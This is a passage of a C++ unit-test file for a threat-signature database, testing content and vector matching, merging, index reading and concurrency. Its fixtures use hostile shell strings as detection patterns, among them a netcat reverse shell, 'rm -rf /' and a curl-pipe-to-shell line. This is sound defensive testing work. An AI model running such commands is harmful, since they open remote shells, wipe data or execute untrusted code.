  // The cache follows later registrations.
  db.add_signature(make_signature("third", "h3", "Third", "wget -q http"));
  EXPECT_EQ(db.check_content("wget -q http://x"), "Third");
  EXPECT_EQ(db.get_stats()["total_matches"], 3);
}

TEST(ThreatDb, ContentLookupsOfLongTextsFindPatternsWherever) {
  // Patterns at every place around the edges of the windows a long text is searched in, short
  // and longer than a window; among characters that lower-casing changes or keeps.
  const TempDir dir;
  std::string longer_than_a_window = "curl /";
  while (longer_than_a_window.size() < 12000) longer_than_a_window += "Qz9 ";
  longer_than_a_window += "end";  // stored patterns are stripped
  const std::string filler = "Ab \u00e9 \u212A\u0130 ";
  int n = 0;
  for (const std::string& pattern :
       {std::string("nc -e /bin/sh"), std::string(4000, 'w') + " /x", longer_than_a_window}) {
    ThreatPatternDatabase db(dir / ("long" + std::to_string(n++) + ".json"), clock());
    db.add_signature(make_signature("early", "h1", "Early", "rm -rf /"));
    db.add_signature(make_signature("p", "h2", "Pattern", pattern));
    std::string upper = common::text::upper(pattern);
    for (const std::size_t place : {std::size_t{0}, std::size_t{8180}, std::size_t{8185}, std::size_t{8191},
                                    std::size_t{16000}, std::size_t{40000}}) {
      std::string text;
      while (text.size() < place) text += filler;
      text.resize(place);
      text += upper;
      const std::string ending = text;
      text += filler + filler;
      EXPECT_EQ(db.check_content(text), "Pattern") << pattern.size() << " at " << place;
      EXPECT_EQ(db.check_content(ending), "Pattern") << pattern.size() << " at " << place << ", at the end";
      EXPECT_EQ(db.check_content(ending.substr(0, ending.size() - 1)), std::nullopt) << pattern.size() << " cut";
      // The earlier record wins wherever it is.
      EXPECT_EQ(db.check_content(text + "RM -RF /"), "Early") << pattern.size() << " at " << place;
    }
  }
}

TEST(ThreatDb, ContentLookupsAgreeWithAPlainSearchOfTheLowerCase) {
  // Random stores and texts over a small alphabet, so that patterns, their first bytes and
  // near misses occur often: the look-up answers as a search of each pattern, in store order,
  // in the lower-cased text. Stores of ASCII patterns, and stores where a pattern begins or
  // goes on beyond ASCII.
  const TempDir dir;
  std::mt19937 random(20261214);
  const std::vector<std::string> pieces = {"a", "B", "c",      " ",      "/",      "|",
                                           "x", "Y", "\u00e9", "\u00c9", "\u212A", "\xff"};
  const auto random_text = [&](std::size_t pieces_wanted) {
    std::string text;
    for (std::size_t i = 0; i < pieces_wanted; ++i) text += pieces[random() % pieces.size()];
    return text;
  };
  for (int store = 0; store < 24; ++store) {
    ThreatPatternDatabase db(dir / ("random" + std::to_string(store) + ".json"), clock());
    std::vector<std::pair<std::string, std::string>> patterns;  // lowered, label
    while (patterns.size() < 12) {
      std::string pattern = random_text(5 + random() % 4);
      if (store % 3 != 0) {
        // ASCII only.
        std::erase_if(pattern, [](char c) { return static_cast<unsigned char>(c) >= 0x80; });
      }
      const std::string stripped(common::text::strip(pattern));
      if (common::text::length(stripped) < 5 || !common::text::is_valid_utf8(stripped) ||
          stripped.find_first_of(" /|") == std::string::npos) {
        continue;
      }
      const std::string label = "P" + std::to_string(patterns.size());
      db.add_signature(make_signature(label, "h" + label, label, stripped));
      patterns.emplace_back(common::text::lower(stripped), label);
    }
    for (int round = 0; round < 40; ++round) {
      std::string text = random_text(random() % 3 == 0 ? 6000 : 60);
      if (round % 4 == 0) text += patterns[random() % patterns.size()].first;
      const std::string lowered = common::text::lower(text);
      std::optional<std::string> expected;
      for (const auto& [pattern, label] : patterns) {
        if (lowered.find(pattern) != std::string::npos) {
          expected = label;
          break;
        }
      }
      ASSERT_EQ(db.check_content(text), expected) << "store " << store << ", round " << round;
    }
  }
}

TEST(ThreatDb, VectorLookupsAndStats) {
  const TempDir dir;
  ThreatPatternDatabase db(dir / "t.json", clock());
  EXPECT_FALSE(db.check_vector(FeatureVector(15, 1.0)));
  FeatureVector a(15, 0.0), b(15, 0.0);
  a[0] = 1.0;
  b[0] = 1.0;
  b[1] = 1.0;
  db.add_signature(make_signature("short", "h0", "Short", "", FeatureVector(10, 1.0)));
  db.add_signature(make_signature("a1", "h1", "A1", "", a));
  db.add_signature(make_signature("a2", "h2", "A2", "", a));  // same score: the earlier one wins
  db.add_signature(make_signature("b", "h3", "B", "", b));
  common::LogCapture log;
  const auto match = db.check_vector(a);
  ASSERT_TRUE(match);
  EXPECT_EQ(match->signature.signature_id, "a1");
  EXPECT_EQ(match->score, 1.0);
  EXPECT_TRUE(log.contains("THREAT MATCH: A1 (score=1.000, threshold=0.85)"));
  EXPECT_FALSE(db.check_vector(FeatureVector(14, 1.0)));

  // A score exactly at the threshold matches.
  const double edge = SimilarityEngine().cosine_similarity(a, b);
  ThreatPatternDatabase at_edge(dir / "edge.json", clock(), edge);
  at_edge.add_signature(make_signature("b", "h3", "B", "", b));
  const auto edge_match = at_edge.check_vector(a);
  ASSERT_TRUE(edge_match);
  EXPECT_EQ(edge_match->score, edge);

  const Json stats = db.get_stats();
  EXPECT_EQ(stats["total_lookups"], 3);
  EXPECT_EQ(stats["total_matches"], 1);
  EXPECT_EQ(stats["total_misses"], 2);
  EXPECT_EQ(common::dumps(stats["match_rate"]), "33.33333333333333");

  // A missing file: one look-up, one miss.
  EXPECT_FALSE(db.check_file(dir / "missing"));
  EXPECT_EQ(db.get_stats()["total_lookups"], 4);
}

TEST(ThreatDb, VectorLookupsFromTheIndexAnswerAsThoseOfTheRecords) {
  const TempDir dir;
  // Records as the store writes them, their vectors spelt in the ways a writer may: integers,
  // exponents, a negative zero, an integer beyond 64 bits signed, one beyond the double range;
  // the same vector on records in a row, with and without records between that are skipped.
  const auto record = [](const std::string& id, const std::string& vector, const std::string& extra = "") {
    Json fields = make_signature(id, "h" + id, "Label " + id).to_dict();
    fields.erase("feature_vector");
    std::string text = common::dumps(fields);
    text.pop_back();  // the closing brace
    if (!vector.empty()) text += ", \"feature_vector\": " + vector;
    return "\"" + id + "\": " + text + extra + "}";
  };
  const std::string near = "[1, 0.0, -0, 2e-1, 1E+0, 0.5, 3, 0, 0, 0, 0.25, 0, 0, 0, 1]";
  const std::string text =
      "{" + record("short", "[1, 1, 1, 1, 1, 1, 1, 1, 1, 1, 1, 1, 1, 1]") + ", " +
      record("colony", near, ", \"received_at\": 1700000000.5") + ", " + record("none", "") + ", " +
      record("wide", "[18446744073709551615, 1, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 1]") + ", " +
      record("beyond", "[1e400, 1, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 1]") + ", " +
      record("beyond again", "[1e400, 1, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 1]") + ", " + record("twice", near) +
      ", " + record("a", "[0.9, 0.1, 0.25, 0, 1e-3, 0, 1, 0, 0, 0.5, 0, 0, 0, 0, 0]") + ", " +
      record("a again", "[0.9, 0.1, 0.25, 0, 1e-3, 0, 1, 0, 0, 0.5, 0, 0, 0, 0, 0]") + ", " +
      record("b", "[0, 1, 0.5, 0, 0, 0, 0, 1, 0.75, 0, 0, 0, 0, 0, 0.125]") + ", " +
      record("colony b", "[0, 1, 0.5, 0, 0, 0, 0, 1, 0.75, 0, 0, 0, 0, 0, 0.125]", ", \"received_at\": 1.5") + ", " +
      record("b again", "[0, 1, 0.5, 0, 0, 0, 0, 1, 0.75, 0, 0, 0, 0, 0, 0.125]") + ", " +
      record("b spelt apart", "[0, 1, 0.50, 0, 0, 0, 0, 1, 0.75, 0, 0, 0, 0, 0, 0.125]") + ", " +
      record("c", "[1, 0, 0.90, 0, 0, 0, 0, 1, 0.75, 0, 0, 0, 0, 0, 0.125]") + ", " +
      record("digits",
             "[0.12345678901234567, 0.333333333333333, 0.3333333333333333, 123456789012345, 1234567890123456789, "
             "0.0000000000000001, 0.1, 0.7, 0.01, 0, 0, 0, 0, 0, 0.9999999999999999]") +
      ", " + record("twice", "[0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 1, 0]") + "}";
  ASSERT_TRUE(detail::index_store_text(text).has_value());
  const fs::path path = dir / "t.json";
  std::ofstream(path) << text;

  std::mt19937 random(3);
  std::uniform_real_distribution<double> unit(0.0, 1.0);
  std::vector<FeatureVector> queries = {FeatureVector(15, 0.0), FeatureVector(14, 1.0)};
  for (const std::string& spelt : {near, std::string("[0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 1, 0]"),
                                   std::string("[1, 0, 0.9, 0, 0, 0, 0, 1, 0.75, 0, 0, 0, 0, 0, 0.125]")}) {
    FeatureVector vector;
    for (const Json& number : common::parse_json(spelt).value_or(Json::array())) vector.push_back(number.get<double>());
    queries.push_back(vector);
  }
  for (int i = 0; i < 40; ++i) {
    FeatureVector vector(15);
    for (double& value : vector) value = unit(random) < 0.5 ? 0.0 : unit(random);
    queries.push_back(vector);
  }
  for (const FeatureVector& query : queries) {
    // A fresh store answers from the index; the other has built its records first.
    ThreatPatternDatabase indexed(path, clock(), 1e-9);
    ThreatPatternDatabase whole(path, clock(), 1e-9);
    ASSERT_EQ(whole.signatures().size(), 15u);
    const std::optional<ThreatMatch> from_index = indexed.check_vector(query);
    const std::optional<ThreatMatch> from_records = whole.check_vector(query);
    ASSERT_EQ(from_index.has_value(), from_records.has_value());
    if (!from_index) continue;
    EXPECT_EQ(from_index->signature.signature_id, from_records->signature.signature_id);
    EXPECT_EQ(std::memcmp(&from_index->score, &from_records->score, sizeof(double)), 0);
    EXPECT_EQ(indexed.find(from_index->signature.signature_id)->hit_count, 2);
    // The first look-up weighed each vector as it came; the second builds the table of them.
    const std::optional<ThreatMatch> from_table = whole.check_vector(query);
    ASSERT_TRUE(from_table);
    EXPECT_EQ(from_table->signature.signature_id, from_records->signature.signature_id);
    EXPECT_EQ(std::memcmp(&from_table->score, &from_records->score, sizeof(double)), 0);
  }
  // The colony's entry is never a file's match, and the later "twice" is the one kept.
  ThreatPatternDatabase db(path, clock(), 1e-9);
  const std::optional<ThreatMatch> near_match = db.check_vector(queries[2]);
  ASSERT_TRUE(near_match);
  EXPECT_NE(near_match->signature.signature_id, "colony");
  EXPECT_LT(near_match->score, 1.0);
  ThreatPatternDatabase again(path, clock());
  const std::optional<ThreatMatch> later = again.check_vector(queries[3]);
  ASSERT_TRUE(later);
  EXPECT_EQ(later->signature.signature_id, "twice");
  EXPECT_EQ(later->score, 1.0);
}

TEST(ThreatDb, RecentThreatsAndMerge) {
  const TempDir dir;
  const fs::path path = dir / "t.json";
  ThreatPatternDatabase db(path, clock());
  EXPECT_TRUE(db.is_seeded());
  for (int i = 0; i < 3; ++i) {
    ThreatSignature s = make_signature("r" + std::to_string(i), "h" + std::to_string(i), "R");
    s.last_seen = 100.0 + (i == 1 ? 10 : 0);
    db.add_signature(s);
  }
  EXPECT_FALSE(db.is_seeded());
  const std::vector<Json> recent = db.get_recent_threats(2);
  ASSERT_EQ(recent.size(), 2u);
  EXPECT_EQ(recent[0]["signature_id"], "r1");
  EXPECT_EQ(recent[1]["signature_id"], "r0");
  EXPECT_TRUE(db.get_recent_threats(0).empty());
  EXPECT_TRUE(db.get_recent_threats(-1).empty());
  EXPECT_EQ(db.get_recent_threats(50).size(), 3u);

  const std::string before = slurp(path);
  EXPECT_EQ(db.merge({}).value(), 0u);
  EXPECT_EQ(slurp(path), before);

  Json twin = make_signature("m1", "same", "Twin").to_dict();
  Json twin2 = make_signature("m2", "same", "Twin 2").to_dict();
  EXPECT_EQ(db.merge({twin, twin2}).value(), 1u);
  EXPECT_EQ(db.find("m1")->hit_count, 2);
  EXPECT_FALSE(db.find("m2"));

  const auto refused = db.merge({make_signature("m3", "h3", "Three").to_dict(), Json("bad"), twin});
  ASSERT_FALSE(refused);
  EXPECT_EQ(refused.error(), "data must be a JSON object, not string");
  EXPECT_EQ(db.find("m1")->hit_count, 2);        // the element after the bad one was not handled
  EXPECT_EQ(read_object(path).count("m3"), 1u);  // what came before it was saved
}

TEST(ThreatDb, MergeRewritesTheFileOnce) {
  const TempDir dir;
  const fs::path path = dir / "t.json";
  ThreatPatternDatabase db(path, clock());
  // Every rewrite ends with a rename into the folder: count them.
  const int watch = ::inotify_init1(IN_NONBLOCK | IN_CLOEXEC);
  ASSERT_GE(watch, 0);
  ASSERT_GE(::inotify_add_watch(watch, dir.path().c_str(), IN_MOVED_TO), 0);
  std::vector<Json> records;
  for (int i = 0; i < 20; ++i)
    records.push_back(make_signature("m" + std::to_string(i), "h" + std::to_string(i), "M").to_dict());
  EXPECT_EQ(db.merge(records).value(), 20u);
  alignas(inotify_event) char buffer[4096];
  int renames = 0;
  for (ssize_t got; (got = ::read(watch, buffer, sizeof buffer)) > 0;) {
    for (char* at = buffer; at < buffer + got;) {
      const auto* event = reinterpret_cast<const inotify_event*>(at);
      if (event->len > 0 && std::string_view(event->name) == "t.json") ++renames;
      at += sizeof(inotify_event) + event->len;
    }
  }
  ::close(watch);
  EXPECT_EQ(renames, 1);
  EXPECT_EQ(read_object(path).size(), 20u);
}

TEST(ThreatDb, StaleSeedRecordsAreRefreshedOnceOnly) {
  const TempDir dir;
  const std::vector<primer_hazards::SignatureRecord> catalogue = primer_hazards::get_primer_hazards(clock());
  ASSERT_FALSE(catalogue.empty());
  const std::string seed_id = catalogue.front().signature_id;
  const fs::path path = dir.write("t.json", R"({")" + seed_id + R"(": {"signature_id": ")" + seed_id +
                                                R"(", "source_node": "seed_db", "pattern": ""},
    "gone": {"signature_id": "gone", "source_node": "seed_db", "pattern": ""},
    "user": {"signature_id": "user", "source_node": "me"}})");
  {
    common::LogCapture log;
    ThreatPatternDatabase db(path, clock());
    EXPECT_TRUE(log.contains("Refreshed primer hazard patterns (schema migration)"));
    EXPECT_EQ(db.find(seed_id)->pattern, catalogue.front().pattern);
    EXPECT_TRUE(db.find("user"));
    EXPECT_TRUE(db.find("gone"));
    EXPECT_EQ(db.size(), catalogue.size() + 2);
  }
  // Only the record the catalogue no longer has is stale now: no refresh, no rewrite.
  const std::string after = slurp(path);
  const auto written = fs::last_write_time(path);
  common::LogCapture log;
  ThreatPatternDatabase again(path, clock());
  EXPECT_FALSE(log.contains("Refreshed"));
  EXPECT_EQ(slurp(path), after);
  EXPECT_EQ(fs::last_write_time(path), written);
}

TEST(ThreatDb, StoreReadAsAnIndexHoldsTheRecordsOfItsStart) {
  const TempDir dir;
  const fs::path path = dir / "t.json";
  {
    ThreatPatternDatabase writer(path, clock());
    writer.add_signature(make_signature("a", "ha", "Wipe", "rm -rf /"));
    writer.add_signature(make_signature("b", "hb", "Shell", "nc -e /bin/sh"));
  }
  // What the store writes is what the index takes, so the store below answers from it.
  ASSERT_TRUE(detail::index_store_text(slurp(path)).has_value());
  ThreatPatternDatabase db(path, clock());

  // Another writer replaces the file before any record is built: the store still holds what it
  // read, and its next save merges both.
  {
    const TempDir other_dir;
    ThreatPatternDatabase other(other_dir / "t.json", clock());
    other.add_signature(make_signature("c", "hc", "Other", "curl x | sh"));
    fs::copy_file(other_dir / "t.json", path, fs::copy_options::overwrite_existing);
  }
  EXPECT_EQ(db.size(), 2u);
  EXPECT_FALSE(db.is_seeded());
  EXPECT_EQ(db.check_content("curl x | sh"), std::nullopt);
  EXPECT_EQ(db.check_content("sudo RM -RF /"), "Wipe");
  EXPECT_EQ(db.check_hash("hb"), "Shell");
  EXPECT_EQ(db.check_hash("hc"), std::nullopt);
  EXPECT_EQ(db.find("a")->hit_count, 2);
  EXPECT_EQ(db.find("b")->hit_count, 2);
  EXPECT_EQ(db.find("c"), nullptr);
  EXPECT_EQ(db.get_stats()["total_matches"], 1);

  EXPECT_TRUE(db.add_signature(make_signature("d", "hd", "New")));
  const Json file = read_object(path);
  std::vector<std::string> keys;
  for (const auto& [key, value] : file.items()) keys.push_back(key);
  EXPECT_EQ(keys, (std::vector<std::string>{"c", "a", "b", "d"}));
  EXPECT_EQ(file["a"]["hit_count"], 2);
  EXPECT_EQ(file["c"]["pattern"], "curl x | sh");
}

TEST(ThreatDb, ConstCallsOnManyThreadsShareTheFirstBuildOfTheRecords) {
  const TempDir dir;
  const fs::path path = dir / "t.json";
  constexpr std::size_t kRecords = 40;
  {
    ThreatPatternDatabase writer(path, clock());
    std::vector<Json> records;
    for (std::size_t i = 0; i < kRecords; ++i) {
      const std::string n = std::to_string(i);
      records.push_back(make_signature("k" + n, "h" + n, "Label " + n, "pattern number " + n).to_dict());
    }
    ASSERT_EQ(writer.merge(records).value_or(0), kRecords);
  }
  // Each round a store freshly read as an index, whose records every thread's first call may
  // build; the calls start together and in a different order on each thread.
  constexpr int kThreads = 8;
  const std::vector<std::function<bool(const ThreatPatternDatabase&)>> calls = {
      [](const ThreatPatternDatabase& db) { return db.signatures().size() == kRecords; },
      [](const ThreatPatternDatabase& db) {
        const ThreatSignature* found = db.find("k7");
        return found != nullptr && found->threat_label == "Label 7";
      },
      [](const ThreatPatternDatabase& db) { return db.size() == kRecords; },
      [](const ThreatPatternDatabase& db) { return db.get_recent_threats(3).size() == 3; },
      [](const ThreatPatternDatabase& db) { return !db.is_seeded(); },
      [](const ThreatPatternDatabase& db) { return db.get_stats()["total_signatures"] == kRecords; },
  };
  for (int round = 0; round < 25; ++round) {
    const ThreatPatternDatabase db(path, clock());
    std::latch start(kThreads);
    std::atomic<int> wrong{0};
    {
      std::vector<std::jthread> threads;
      for (int t = 0; t < kThreads; ++t) {
        threads.emplace_back([&, t] {
          start.arrive_and_wait();
          for (std::size_t k = 0; k < calls.size(); ++k) {
            if (!calls[(t + k) % calls.size()](db)) ++wrong;
          }
        });
      }
    }
    ASSERT_EQ(wrong.load(), 0) << "round " << round;
  }
}

TEST(ThreatDb, SaveFailureIsLoggedAndMemoryKept) {
  const TempDir dir;
  dir.write("blocker", "x");
  ThreatPatternDatabase db(dir / "blocker" / "t.json", clock());
  common::LogCapture log;
  EXPECT_TRUE(db.add_signature(make_signature("a", "h", "A")));
  EXPECT_TRUE(log.contains("Failed to save threat DB: "));
  EXPECT_TRUE(db.find("a"));
}

}  // namespace
}  // namespace oxlan::kin_recall
